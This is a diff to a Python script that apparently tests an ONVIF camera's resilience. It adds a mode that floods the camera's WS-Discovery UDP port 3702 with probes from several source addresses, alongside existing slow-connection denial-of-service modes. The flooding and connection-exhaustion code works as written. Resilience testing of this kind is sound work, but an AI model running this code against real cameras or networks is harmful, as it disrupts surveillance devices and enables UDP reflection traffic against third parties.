@@ -5,7 +5,8 @@ takes it; trickle: one request sent one byte every ARG seconds; hold: ARG connec
 and left idle; half: ARG connections from each SOURCE that send half a request header and
 are opened again when the camera closes them; slow: from each SOURCE one authenticated
 GetProfiles (ATTACK_USER, ATTACK_PASSWORD) sent over ARG seconds, again and again. SOURCE may
-be a comma-separated list of addresses. Prints "ready" once the attack is under way, then,
+be a comma-separated list of addresses; probes: ARG WS-Discovery Probes sent to the camera's
+UDP port 3702 over 5 s, spread over the SOURCE addresses, the answers counted. Prints "ready" once the attack is under way, then,
 when it has ended (attrs, trickle) or when standard input closes (hold, half, slow), one JSON
 line with what the camera did."""
 import base64
@@ -163,6 +164,53 @@ elif mode == "hold":
     print("ready", flush=True)
     sys.stdin.read()
     print(json.dumps({"opened": len(conns), "held": held, "answers": answers}), flush=True)
+elif mode == "probes":
+    total = int(arg)
+    socks = []
+    for src in SOURCES:
+        u = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
+        u.bind((src, 0))
+        u.setblocking(False)
+        socks.append(u)
+    answers, answer_bytes, largest = 0, 0, 0
+
+    def drain():
+        global answers, answer_bytes, largest
+        for u in socks:
+            while True:
+                try:
+                    data = u.recv(65536)
+                except OSError:
+                    break
+                answers += 1
+                answer_bytes += len(data)
+                largest = max(largest, len(data))
+
+    print("ready", flush=True)
+    for i in range(total):
+        probe = ('<?xml version="1.0" encoding="UTF-8"?><s:Envelope xmlns:s="http://www.w3.org/2003/05/soap-envelope" '
+                 'xmlns:a="http://schemas.xmlsoap.org/ws/2004/08/addressing" '
+                 'xmlns:d="http://schemas.xmlsoap.org/ws/2005/04/discovery"><s:Header><a:MessageID>urn:uuid:'
+                 'flood-%08d</a:MessageID><a:To>urn:schemas-xmlsoap-org:ws:2005:04:discovery</a:To><a:Action>'
+                 'http://schemas.xmlsoap.org/ws/2005/04/discovery/Probe</a:Action></s:Header><s:Body><d:Probe>'
+                 '<d:Types xmlns:dn="http://www.onvif.org/ver10/network/wsdl">dn:NetworkVideoTransmitter</d:Types>'
+                 '</d:Probe></s:Body></s:Envelope>' % i).encode()
+        try:
+            socks[i % len(socks)].sendto(probe, (camera, 3702))
+        except OSError:
+            pass
+        if i % 100 == 0:
+            drain()
+            ahead = start + 5.0 * i / total - time.monotonic()
+            if ahead > 0:
+                time.sleep(ahead)
+    sent_for = time.monotonic() - start
+    end = time.monotonic() + 2
+    while time.monotonic() < end:
+        drain()
+        time.sleep(0.05)
+    print(json.dumps({"sent": total, "seconds": sent_for, "answers": answers, "bytes": answer_bytes,
+                      "largest": largest}), flush=True)
 elif mode in ("half", "slow"):
     stop = threading.Event()
     counts = {"opened": 0, "closed": 0, "answered": 0, "statuses": {}}
